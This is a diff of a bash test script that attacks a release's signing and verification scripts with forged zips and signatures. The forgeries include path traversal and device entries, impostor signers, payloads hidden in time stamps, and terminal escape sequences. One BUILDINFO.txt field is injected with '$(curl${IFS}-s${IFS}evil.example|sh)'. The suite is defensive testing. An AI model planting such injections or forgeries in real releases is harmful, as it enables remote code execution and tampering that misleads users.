@@ -1,15 +1,20 @@
 # shellcheck shell=bash
 # Sourced by tests/signed_release.sh after its own checks, with its throwaway authority, its
-# releases and its helpers (verify, check_once): what a hostile tester tries on the release
-# scripts. Every forged zip is made here from the real one; verify_release.sh must refuse each,
-# naming the reason. Then the signing scripts under a full disk, a wrong key and signals, and
-# where the signing password goes. Runs as root: the full disk is a small tmpfs in a mount
+# releases and its helpers (verify, flip_byte, check_once): what a hostile tester tries on the
+# release commands. Every forged zip and signature is made here from the real ones; the commands
+# must refuse each, naming the reason. Then the signing under a full disk, a wrong key and
+# signals, where the signing password goes, and the fifteen ways the release's shell scripts were
+# fooled before it became one program. Runs as root: the full disk is a small tmpfs in a mount
 # namespace of the check's own.
 
 forged="$out/forged"
 rm -rf "$forged"
 mkdir -p "$forged"
 release_epoch=$(git log -1 --format=%ct)
+head=$(git rev-parse HEAD)
+built_programs="$forged/built"
+mkdir -p "$built_programs"
+unzip -q "$unsigned" -d "$built_programs"
 
 # The programs and files of a release, unpacked into a new folder.
 unpacked() {
@@ -23,7 +28,7 @@ links() {
   local dir="$2.files" program
   rm -rf "$dir"
   mkdir -p "$dir/32-bit" "$dir/64-bit"
-  # Each one leads from where the verifier unpacks the zip to the same name in its own build.
+  # Each one leads from where a verifier might unpack the zip to the same name in its build.
   for program in 32-bit/qx17_701.exe 64-bit/qx17_701.exe; do
     ln -s "../../built/$program" "$dir/$program"
   done
@@ -59,18 +64,18 @@ repacked_later() {
 extra_entry() {
   local name=$1 kind=$2
   shift 2
-  python3 tests/release/forge_zip.py add "$1" "$2" "$name" "$kind"
+  /usr/bin/python3 tests/release/forge_zip.py add "$1" "$2" "$name" "$kind"
 }
 
-# The release's toolchain as its BUILDINFO.txt gives it: zip at another version ($1: "drift"
+# The release's toolchain as its BUILDINFO.txt gives it: make at another version ($1: "drift"
 # with a program byte changed too, as another toolchain would give; "claim" alone), or its text
 # changed ("text").
-zip_version=$(unzip -p "$unsigned" BUILDINFO.txt | sed -n 's/\r$//; s/^Package: zip //p')
+make_version=$(unzip -p "$unsigned" BUILDINFO.txt | sed -n 's/\r$//; s/^Package: make //p')
 buildinfo() {
   local how=$1 dir="$3.files"
   unpacked "$2" "$dir"
   case $how in
-    drift | claim) sed -i "s/^Package: zip .*\r\$/Package: zip $zip_version~other\r/" "$dir/BUILDINFO.txt" ;;
+    drift | claim) sed -i "s/^Package: make .*\r\$/Package: make $make_version~other\r/" "$dir/BUILDINFO.txt" ;;
     text) sed -i 's/^How this release/How that release/' "$dir/BUILDINFO.txt" ;;
   esac
   [ "$how" != drift ] || flip_byte "$dir/64-bit/qx17_701.exe" 1100
@@ -82,7 +87,8 @@ buildinfo() {
 resigned() {
   local how=$1 dir="$3.files"
   unpacked "$2" "$dir"
-  local program="$dir/64-bit/qx17_701.exe" built="$out/build/src/build/release/qx17_701.exe"
+  local program="$dir/64-bit/qx17_701.exe" built="$built_programs/64-bit/qx17_701.exe"
+  local forge=(/usr/bin/python3 tests/release/forge_signature.py)
   rm -f "$dir/signature.der" "$dir/impostor.exe" "$dir/impostor.der" "$dir/signed.exe"
   osslsigncode extract-signature -in "$program" -out "$dir/signature.der" >/dev/null
   case $how in
@@ -96,19 +102,27 @@ resigned() {
         >/dev/null
       osslsigncode extract-signature -in "$dir/impostor.exe" -out "$dir/impostor.der" >/dev/null
       if [ "$how" = publisher_first ]; then
-        python3 tests/release/forge_signature.py two-signers "$dir/signature.der" \
-          "$dir/impostor.der" "$dir/two.der"
+        "${forge[@]}" two-signers "$dir/signature.der" "$dir/impostor.der" "$dir/forged.der"
       else
-        python3 tests/release/forge_signature.py two-signers "$dir/impostor.der" \
-          "$dir/signature.der" "$dir/two.der"
+        "${forge[@]}" two-signers "$dir/impostor.der" "$dir/signature.der" "$dir/forged.der"
       fi
-      openssl pkcs7 -inform DER -in "$dir/two.der" -out "$dir/two.pem"
-      osslsigncode attach-signature -sigin "$dir/two.pem" -in "$built" -out "$dir/signed.exe" \
-        >/dev/null 2>&1 || true
+      ;;
+    junk_stamp) "${forge[@]}" junk-stamp "$dir/signature.der" "$dir/forged.der" ;;
+    extra_certificate)
+      "${forge[@]}" extra-certificate "$dir/signature.der" "$pki/other_root.pem" "$dir/forged.der"
+      ;;
+    other_stamp)
+      osslsigncode extract-signature -in "$out/time_stamped_64.exe" -out "$dir/stamped.der" \
+        >/dev/null
+      "${forge[@]}" other-stamp "$dir/signature.der" "$dir/stamped.der" "$dir/forged.der"
       ;;
   esac
+  if [ -f "$dir/forged.der" ]; then
+    osslsigncode attach-signature -sigin "$dir/forged.der" -in "$built" -out "$dir/signed.exe" \
+      >/dev/null 2>&1 || true
+  fi
   mv "$dir/signed.exe" "$program"
-  rm -f "$dir"/*.der "$dir"/*.pem "$dir"/*.exe
+  rm -f "$dir"/*.der "$dir"/*.exe
   packaging/pack_release.sh "$dir" "$3"
 }
 
@@ -123,6 +137,7 @@ forgery() {
   done
   [ $# -eq 0 ] || options=("${@:2}")
   options=("${options[@]/#FINGERPRINT/$fingerprint}")
+  options=("${options[@]/#AUTHORITY/$pki/root.pem}")
   [ "$base" = signed ] && base=$signed || base=$unsigned
   zip="$forged/$name/$zip_name"
   mkdir -p "$forged/$name"
@@ -133,10 +148,12 @@ forgery() {
   verify fail "$zip" "$reason" "${options[@]}"
 }
 
+unzip -q -o "$out/time_stamped/$zip_name" 64-bit/qx17_701.exe -d "$forged/time_stamped"
+cp "$forged/time_stamped/64-bit/qx17_701.exe" "$out/time_stamped_64.exe"
 while IFS='|' read -r name base reason forger; do
   # shellcheck disable=SC2086 # the forger's words
   check_once "verify_release.sh refuses: $name" \
-    forgery "${name// /_}" "$base" "${reason//ZIP/$zip_version}" $forger
+    forgery "${name// /_}" "$base" "${reason//MAKE/$make_version}" $forger
 done <<'EOF'
 four symbolic links into its own build|unsigned|32-bit/qx17_701.exe is a symbolic link|links
 a comment, which unzip prints|unsigned|it has a comment of 17 bytes|comment
@@ -147,12 +164,13 @@ the release's packing at another time|unsigned|is packed otherwise than in the r
 a second README.txt|unsigned|README.txt is in it twice|extra_entry README.txt file
 a folder|unsigned|32-bit/ is a folder|extra_entry 32-bit/ folder
 a device|unsigned|dev/tty is a device|extra_entry dev/tty device
-a path outside|unsigned|'../../escaped' leads outside|extra_entry ../../escaped file
-a second signer after the publisher's, the publisher required|signed|it has 2 signers|resigned publisher_first -- --signer FINGERPRINT
-a second signer before the publisher's|signed|it has 2 signers|resigned impostor_first
+a path outside|unsigned|it holds '../../escaped', which the release does not|extra_entry ../../escaped file
+a second signer after the publisher's, the publisher required|signed|has 2 signers|resigned publisher_first -- --signer FINGERPRINT
+a second signer before the publisher's|signed|has 2 signers|resigned impostor_first
 a nested signature|signed|it carries a nested signature|resigned nested
-a program byte and zip's version in BUILDINFO.txt changed: a toolchain drift, no forgery|unsigned|the toolchains differ: zip ZIP here, ZIP~other in the release|buildinfo drift
-zip's version changed in BUILDINFO.txt alone|unsigned|names another toolchain than this one, which builds these very programs: zip ZIP here, ZIP~other in the release|buildinfo claim
+another signature's time stamp|signed|its time stamp was made for another signature|resigned other_stamp
+a program byte and make's version in BUILDINFO.txt changed: a toolchain drift, no forgery|unsigned|the toolchains differ: make MAKE here, MAKE~other in the release|buildinfo drift
+make's version changed in BUILDINFO.txt alone|unsigned|names another toolchain than this one, which builds these very programs: make MAKE here, MAKE~other in the release|buildinfo claim
 the text of BUILDINFO.txt changed alone|signed|BUILDINFO.txt differs from the release's|buildinfo text
 EOF
 
@@ -237,34 +255,57 @@ old_set() {
   echo "kept" >"$1/notes.txt"
 }
 
-# Stands in for a program in PATH: before the real one runs, the signing script (its parent) is
-# sent a signal, once, when the program's arguments hold a word.
+# Stands in for a program in PATH: before the real one runs, the release command (its parent) is
+# sent a signal, once, when the program's arguments hold a word. Prints the folder to put first
+# in PATH.
 signalling_stand_in() {
   local program=$1 word=$2 signal=$3 dir="$forged/stand_in_$1"
   rm -rf "$dir"
   mkdir -p "$dir"
   cat >"$dir/$program" <<STAND_IN
 #!/usr/bin/env bash
-if [[ " \$* " == *"$word"* ]] && mkdir "$dir/sent" 2>/dev/null; then kill -$signal \$PPID; fi
+if [[ " \$* " == *" $word "* ]] && mkdir "$dir/sent" 2>/dev/null; then kill -$signal \$PPID; fi
 exec $(command -v "$program") "\$@"
 STAND_IN
   chmod +x "$dir/$program"
   echo "$dir"
 }
 
-# left_as_it_is NAME CODE STATE [PATH_FIRST] -- COMMAND...: COMMAND with --out OUT added must exit
-# with CODE and, when that is 1, say so in one line; OUT then holds STATE: what it held (old) or
-# the whole new release (new), and nothing else.
+# How a signing run is disturbed: nothing, a signal from a stand-in program ("stand_in PROGRAM
+# WORD SIGNAL"), or a signal as the signing program enters a system call for the first time
+# ("at CALL SIGNAL", strace injecting it). sign_with starts the signing under it.
+disturbance=()
+disturbed() {
+  case ${1:-} in
+    stand_in) disturbance=(env "PATH=$(signalling_stand_in "$2" "$3" "$4"):$PATH") ;;
+    at) disturbance=(strace -qq -o /dev/null -e "trace=$2" -e "inject=$2:signal=$3:when=1") ;;
+    *) disturbance=() ;;
+  esac
+}
+sign_with() {
+  QX17_SIGN_PASSWORD=$1 "${disturbance[@]}" packaging/sign_release.sh "${@:2}"
+}
+sign_as_publisher() {
+  sign_with "$password" --pkcs12 "$pki/signer.p12" "$@"
+}
+
+# left_as_it_is NAME CODE STATE LINE DISTURBANCE -- COMMAND...: COMMAND with --out OUT added must
+# exit with CODE and, when that is 1, say so in one line holding LINE; OUT then holds STATE: what
+# it held (old) or the whole new release (new), and nothing else.
 left_as_it_is() {
-  local name=$1 code=$2 state=$3 path_first=$4 dir="$forged/left/$1" actual=0
-  shift 5
+  local name=$1 code=$2 state=$3 line=$4 dir="$forged/left/$1" actual=0
+  # shellcheck disable=SC2086 # the disturbance's words
+  disturbed $5
+  shift 6
   old_set "$dir"
   snapshot "$dir" >"$forged/before"
-  PATH="${path_first:+$path_first:}$PATH" "$@" --out "$dir" "$unsigned" >"$forged/out.log" \
-    2>"$forged/err.log" || actual=$?
+  "$@" --out "$dir" "$unsigned" >"$forged/out.log" 2>"$forged/err.log" || actual=$?
+  disturbed
   sed 's/^/  /' "$forged/err.log"
   [ "$actual" -eq "$code" ] || return 1
-  if [ "$code" -ne 0 ] && [ "$(wc -l <"$forged/err.log")" -ne 1 ]; then return 1; fi
+  if [ "$code" -ne 0 ]; then
+    [ "$(wc -l <"$forged/err.log")" -eq 1 ] && grep -qF "$line" "$forged/err.log" || return 1
+  fi
   if [ "$state" = old ]; then
     snapshot "$dir" | diff "$forged/before" -
   else
@@ -273,30 +314,22 @@ left_as_it_is() {
   fi
 }
 
-sign_with() {
-  QX17_SIGN_PASSWORD=$1 packaging/sign_release.sh "${@:2}"
-}
-sign_as_publisher() {
-  sign_with "$password" --pkcs12 "$pki/signer.p12" "$@"
-}
-while IFS='|' read -r name code state path_first signing; do
+while IFS='|' read -r name code state line disturbance signing; do
   signing=${signing//PKI/$pki}
-  # shellcheck disable=SC2086 # the stand-in's program, word and signal
-  [ -z "$path_first" ] || path_first=$(signalling_stand_in $path_first)
   # shellcheck disable=SC2086 # the signing command's words
   check_once "sign_release.sh, $name: --out holds $([ "$state" = old ] && echo "what it held" || echo "the whole new release")" \
-    left_as_it_is "${name// /_}" "$code" "$state" "$path_first" -- $signing
+    left_as_it_is "${name// /_}" "$code" "$state" "$line" "$disturbance" -- $signing
 done <<'TABLE'
-a wrong password|1|old||sign_with wrong --pkcs12 PKI/signer.p12
-a key that is not the certificate's|1|old||sign_with - --certs PKI/chain.pem --key PKI/impostor.key
-SIGTERM while it signs|1|old|osslsigncode 64-bit TERM|sign_as_publisher
-SIGINT just before the new files go in|1|old|sync signatures INT|sign_as_publisher
-SIGTERM while the new files go in|0|new|mv .sign_release. TERM|sign_as_publisher
+a wrong password|1|old|could not sign||sign_with wrong --pkcs12 PKI/signer.p12
+a key that is not the certificate's|1|old|could not sign||sign_with - --certs PKI/chain.pem --key PKI/impostor.key
+SIGTERM while it signs|1|old|stopped by SIGTERM; nothing was changed|stand_in osslsigncode sign TERM|sign_as_publisher
+SIGINT while the new files are written|1|old|stopped by SIGINT; nothing was changed|at fsync INT|sign_as_publisher
+SIGTERM while the new files go in|1|new|stopped by SIGTERM; the new files are in place all the same|at rename TERM|sign_as_publisher
 TABLE
 
-# The signing scripts with their output folder on a nearly full file system, seen by this check
+# The signing commands with their output folder on a nearly full file system, seen by this check
 # alone: a tmpfs in a mount namespace of its own, holding an older release and room for no new
-# zip. The script must exit 1 with one line, and the folder must hold what it held.
+# zip. The command must exit 1 with one line, and the folder must hold what it held.
 on_a_full_disk() {
   local name=$1 root="$forged/full_disk/$1"
   shift
@@ -341,11 +374,253 @@ password_kept() {
   grep 'execve(' "$log" | grep -vE "$script" >"$log.others"
   echo "  $(wc -l <"$log.others") other programs started; the password shows in" \
     "$(grep -cF "$password" "$log.others") of them"
-  # The script is started with the password in its environment, then starts over without it.
+  # The entry is started with the password in its environment; it hands it on through a pipe.
   [ "$(grep -cF "$password" "$log.others")" -eq 0 ] &&
-    [ "$(tail -n 1 "$log.script" | grep -cF "$password")" -eq 0 ] &&
     [ "$(grep -E 'execve\("[^"]*osslsigncode", \["osslsigncode", "sign"' "$log.others" |
-      grep -cF '"-readpass", "/dev/fd/3"')" -eq 2 ]
+      grep -cE '"-readpass", "/dev/fd/[0-9]+"')" -eq 2 ]
 }
 check_once "sign_release.sh: the password from the environment reaches only osslsigncode, by a pipe" \
   password_kept
+
+# The fifteen ways the shell release scripts were fooled. Each runs a command; its standard
+# output and error, and its exit code, are what the case judges.
+ran() {
+  code=0
+  "$@" >"$forged/case.out" 2>"$forged/case.err" || code=$?
+  sed 's/^/  /' "$forged/case.out" "$forged/case.err"
+}
+# Exit code 1, and one line on standard error naming the reason.
+refused_with() {
+  [ "$code" -eq 1 ] && [ "$(wc -l <"$forged/case.err")" -eq 1 ] &&
+    grep -qF -- "$1" "$forged/case.err"
+}
+passed() {
+  [ "$code" -eq 0 ] && tail -n 1 "$forged/case.out" | grep -qF "is the release of ${head:0:12}, signed"
+}
+no_control_characters() {
+  ! LC_ALL=C grep -q $'[\r\e]' "$forged/case.out" "$forged/case.err"
+}
+
+# 1: a .pem that holds the impostor's signature in binary form and the publisher's in text.
+two_forms_in_one_file() {
+  local dir="$forged/two_forms"
+  rm -rf "$dir"
+  mkdir -p "$dir/signatures/32-bit" "$dir/signatures/64-bit"
+  cp "$out/signed/signatures/32-bit/qx17_701.exe.pem" "$dir/signatures/32-bit/"
+  openssl pkcs7 -in "$forged/impostor/signatures/64-bit/qx17_701.exe.pem" -outform DER \
+    -out "$dir/signatures/64-bit/qx17_701.exe.pem"
+  cat "$out/signed/signatures/64-bit/qx17_701.exe.pem" >>"$dir/signatures/64-bit/qx17_701.exe.pem"
+  ran packaging/attach_signatures.sh --build "$out/rebuild" "$dir/signatures" "$dir/out"
+  refused_with "is not one PKCS#7 signature" && [ ! -e "$dir/out" ]
+}
+
+# 2: a build folder someone else prepared, with a marker and a zip whose programs are text; then
+# one made to look like this program's own.
+planted_build_folder() {
+  local dir="$forged/planted" program
+  rm -rf "$dir"
+  unpacked "$unsigned" "$dir/stage"
+  for program in 32-bit/qx17_701.exe 64-bit/qx17_701.exe; do
+    echo "the release of $head, unsigned" >"$dir/stage/$program"
+  done
+  mkdir -p "$dir/build/src/build/release"
+  packaging/pack_release.sh "$dir/stage" "$dir/build/src/build/release/$zip_name"
+  cp "$dir/build/src/build/release/$zip_name" "$dir/build/$zip_name"
+  echo "commit $head, release time $release_epoch, on this machine" >"$dir/build/built"
+  chmod 700 "$dir/build"
+  ran packaging/verify_release.sh --build "$dir/build" "$dir/build/$zip_name"
+  refused_with "is a folder this program did not make" || return 1
+  mkdir -m 700 "$dir/lookalike"
+  echo "planted" >"$dir/lookalike/.qx17_release_build"
+  cp "$dir/build/$zip_name" "$dir/lookalike/$zip_name"
+  ran packaging/verify_release.sh --build "$dir/lookalike" "$dir/lookalike/$zip_name"
+  refused_with "32-bit/qx17_701.exe differs from the program built from ${head:0:12}"
+}
+
+# 3: --build set to the folder that holds a checkout named src, with work not committed.
+checkout_in_build_folder() {
+  local dir="$forged/parent"
+  rm -rf "$dir"
+  mkdir -p "$dir"
+  git clone -q . "$dir/src"
+  echo "work in progress" >"$dir/src/uncommitted.txt"
+  ran packaging/verify_release.sh --build "$dir" "$signed"
+  refused_with "is a folder this program did not make" &&
+    [ "$(cat "$dir/src/uncommitted.txt")" = "work in progress" ]
+}
+
+# 4: the two programs signed by two certificates of the same subject.
+two_signers_across_programs() {
+  local dir="$forged/mixed"
+  rm -rf "$dir"
+  unpacked "$signed" "$dir/stage"
+  unpacked "$forged/impostor/$zip_name" "$dir/impostor"
+  cp "$dir/impostor/64-bit/qx17_701.exe" "$dir/stage/64-bit/qx17_701.exe"
+  packaging/pack_release.sh "$dir/stage" "$dir/$zip_name"
+  ran packaging/verify_release.sh --build "$out/build" "$dir/$zip_name"
+  refused_with "the two programs carry different signers" || return 1
+  mkdir -p "$dir/signatures/32-bit" "$dir/signatures/64-bit"
+  cp "$out/signed/signatures/32-bit/qx17_701.exe.pem" "$dir/signatures/32-bit/"
+  cp "$forged/impostor/signatures/64-bit/qx17_701.exe.pem" "$dir/signatures/64-bit/"
+  ran packaging/attach_signatures.sh --build "$out/rebuild" "$dir/signatures" "$dir/out"
+  refused_with "the two programs carry different signers" && [ ! -e "$dir/out" ]
+}
+
+# 5: an entry's name, and BUILDINFO.txt's commit, with a carriage return and escape sequences
+# that would make a refusal look like a verdict.
+control_characters_shown() {
+  local dir="$forged/control" lie="$zip_name is the release of ${head:0:12}, signed"
+  rm -rf "$dir"
+  mkdir -p "$dir"
+  /usr/bin/python3 tests/release/forge_zip.py add "$unsigned" "$dir/name.zip" \
+    $'notes\r\e[2K'"$lie" file
+  ran packaging/verify_release.sh --build "$out/build" "$dir/name.zip"
+  refused_with 'notes\x0d\x1b[2K' && no_control_characters || return 1
+  unpacked "$signed" "$dir/stage"
+  sed -i "s/^Commit: .*\r\$/Commit: $head\r\x1b[2K\r$lie\r/" "$dir/stage/BUILDINFO.txt"
+  packaging/pack_release.sh "$dir/stage" "$dir/commit.zip"
+  ran packaging/verify_release.sh --build "$out/build" "$dir/commit.zip"
+  refused_with "names no commit as 40 hex digits" && no_control_characters
+}
+
+# 6: BUILDINFO.txt's release time as a command for the advice line.
+release_time_as_a_command() {
+  local dir="$forged/release_time"
+  unpacked "$unsigned" "$dir/stage"
+  # shellcheck disable=SC2016 # the text a forger writes
+  sed -i 's/^Release time: .*\r$/Release time: $(curl${IFS}-s${IFS}evil.example|sh) (x)\r/' \
+    "$dir/stage/BUILDINFO.txt"
+  packaging/pack_release.sh "$dir/stage" "$dir/$zip_name"
+  ran packaging/verify_release.sh --build "$out/build" "$dir/$zip_name"
+  refused_with "gives no release time as a number of seconds" &&
+    ! grep -qF 'SOURCE_DATE_EPOCH=$(' "$forged/case.err"
+}
+
+# 7: build and packing flags in the environment, as a developer's machine exports them.
+flags_in_the_environment() {
+  local flags=(CXXFLAGS=-O0 "LDFLAGS=-Wl,--major-image-version,9" ZIPOPT=-0 ZIP=-0 GZIP=-1
+    MAKEFLAGS=-i CMAKE_BUILD_TYPE=Debug CMAKE_GENERATOR=Ninja)
+  rm -rf "$forged/environment"
+  ran env "${flags[@]}" packaging/verify_release.sh --build "$forged/environment" "$signed"
+  passed || return 1
+  unpacked "$signed" "$forged/environment_stage"
+  env "${flags[@]}" packaging/pack_release.sh "$forged/environment_stage" "$forged/environment.zip" &&
+    cmp "$forged/environment.zip" "$signed"
+}
+
+# 8: osslsigncode missing.
+without_osslsigncode() {
+  local bin="$forged/no_osslsigncode" folder program
+  rm -rf "$bin"
+  mkdir -p "$bin"
+  for folder in ${PATH//:/ }; do
+    for program in "$folder"/*; do
+      [ "${program##*/}" = osslsigncode ] || [ -e "$bin/${program##*/}" ] ||
+        ln -s "$program" "$bin/${program##*/}"
+    done
+  done
+  ran env PATH="$bin" packaging/verify_release.sh --build "$out/build" "$signed"
+  refused_with "needs osslsigncode, which is not installed here"
+}
+
+# 9: the signatures folder of --out holds files of other products.
+other_files_kept() {
+  local dir="$forged/kept"
+  old_set "$dir"
+  echo "another product's" >"$dir/signatures/other_product.exe.pem"
+  echo "mine" >"$dir/signatures/32-bit/notes.txt"
+  ran sign_as_publisher --out "$dir" "$unsigned"
+  [ "$code" -eq 0 ] && [ "$(cat "$dir/signatures/other_product.exe.pem")" = "another product's" ] &&
+    [ "$(cat "$dir/signatures/32-bit/notes.txt")" = mine ] && cmp "$dir/$zip_name" "$signed" &&
+    cmp "$dir/signatures/64-bit/qx17_701.exe.pem" "$out/signed/signatures/64-bit/qx17_701.exe.pem"
+}
+
+# 10: a payload where no signature covers it: 32 KB under the time stamp's identifier, and a
+# certificate outside the signer's chain.
+payload_in_the_signature() {
+  forgery payload_stamp signed "its time stamp cannot be read as one" resigned junk_stamp \
+    -- --signer FINGERPRINT --ca AUTHORITY &&
+    forgery payload_certificate signed "carries a certificate outside its signer's chain" \
+      resigned extra_certificate -- --signer FINGERPRINT --ca AUTHORITY
+}
+
+# 11: two verifications at once, sharing a --build folder that neither has built yet.
+two_verifications_share_a_build() {
+  local dir="$forged/shared" first=0 second=0 pid
+  rm -rf "$dir"
+  packaging/verify_release.sh --build "$dir" "$signed" >"$forged/first.log" 2>&1 &
+  pid=$!
+  packaging/verify_release.sh --build "$dir" "$signed" >"$forged/second.log" 2>&1 || second=$?
+  wait "$pid" || first=$?
+  tail -q -n 1 "$forged/first.log" "$forged/second.log" | sed 's/^/  /'
+  [ "$first" -eq 0 ] && [ "$second" -eq 0 ]
+}
+
+# 12: a signal while a signature is checked, for each of the three commands that check one.
+signal_during_the_check() {
+  local stand_in
+  stand_in=$(signalling_stand_in openssl -verify TERM)
+  ran env PATH="$stand_in:$PATH" packaging/verify_release.sh --build "$out/build" "$signed"
+  refused_with "stopped by SIGTERM; nothing was changed" || return 1
+  left_as_it_is signal_while_signing 1 old "stopped by SIGTERM; nothing was changed" \
+    "stand_in openssl -verify TERM" -- sign_as_publisher || return 1
+  stand_in=$(signalling_stand_in openssl -verify TERM)
+  ran env PATH="$stand_in:$PATH" packaging/attach_signatures.sh --build "$out/rebuild" \
+    "$out/signed/signatures" "$forged/attached_after_signal"
+  refused_with "stopped by SIGTERM; nothing was changed" && [ ! -e "$forged/attached_after_signal" ]
+}
+
+# 13: a build that fails: the log it names is there to read.
+failed_build_keeps_its_log() {
+  local stand_in="$forged/failing_cmake" log
+  rm -rf "$stand_in"
+  mkdir -p "$stand_in"
+  printf '#!/bin/sh\necho "cmake stand-in: a planted failure"\nexit 2\n' >"$stand_in/cmake"
+  chmod +x "$stand_in/cmake"
+  ran env PATH="$stand_in:$PATH" packaging/verify_release.sh "$signed"
+  refused_with "did not build: cmake stand-in: a planted failure" || return 1
+  log=$(sed -n 's/.*(log: \(.*\))$/\1/p' "$forged/case.err")
+  grep -q "a planted failure" "$log" && rm -- "$log"
+}
+
+# 14: a --build folder and a TMPDIR with a double quote, a semicolon and a new line in the path,
+# and a zip there: it builds, and the verdict is one line, the path escaped.
+paths_cmake_cannot_take() {
+  local odd="$forged/odd \"quoted\"; and"$'\n'"a new line"
+  rm -rf "$odd"
+  mkdir -p "$odd/tmp"
+  cp "$signed" "$odd/$zip_name"
+  ran packaging/verify_release.sh --build "$odd/build" "$odd/$zip_name"
+  passed && tail -n 1 "$forged/case.out" | grep -qF 'odd "quoted"; and\x0aa new line' || return 1
+  ran env TMPDIR="$odd/tmp" packaging/verify_release.sh "$odd/$zip_name"
+  passed && [ -z "$(ls -A "$odd/tmp")" ]
+}
+
+# 15: Info-ZIP's options in the environment.
+zip_options_in_the_environment() {
+  local option
+  for option in -0 -l; do
+    ran env ZIPOPT="$option" packaging/verify_release.sh --build "$out/build" "$signed"
+    passed || return 1
+  done
+}
+
+while IFS='|' read -r number name function; do
+  check_once "case $number: $name" "$function"
+done <<'EOF'
+1|attach_signatures.sh refuses a .pem that holds two signatures in two forms|two_forms_in_one_file
+2|--build: a folder someone else prepared is refused, and a marker is no reason to trust a zip|planted_build_folder
+3|--build: the folder of a checkout named src is refused, its work kept|checkout_in_build_folder
+4|two programs with two signers of one name are refused, without --signer|two_signers_across_programs
+5|a forged name and commit reach the terminal escaped|control_characters_shown
+6|a release time that is no number is refused, never advised|release_time_as_a_command
+7|CXXFLAGS, LDFLAGS, ZIPOPT and others in the environment change no byte|flags_in_the_environment
+8|without osslsigncode a signed release needs it, rather than being called forged|without_osslsigncode
+9|sign_release.sh --out changes only the files it writes|other_files_kept
+10|a payload under the time stamp's identifier or in the certificates is refused|payload_in_the_signature
+11|two verifications sharing a --build folder both pass|two_verifications_share_a_build
+12|a signal while a signature is checked gives one line and exit 1|signal_during_the_check
+13|a failed build's log is kept where the line says|failed_build_keeps_its_log
+14|a path CMake cannot take is built elsewhere and shown escaped|paths_cmake_cannot_take
+15|ZIPOPT changes nothing of the verdict|zip_options_in_the_environment
+EOF
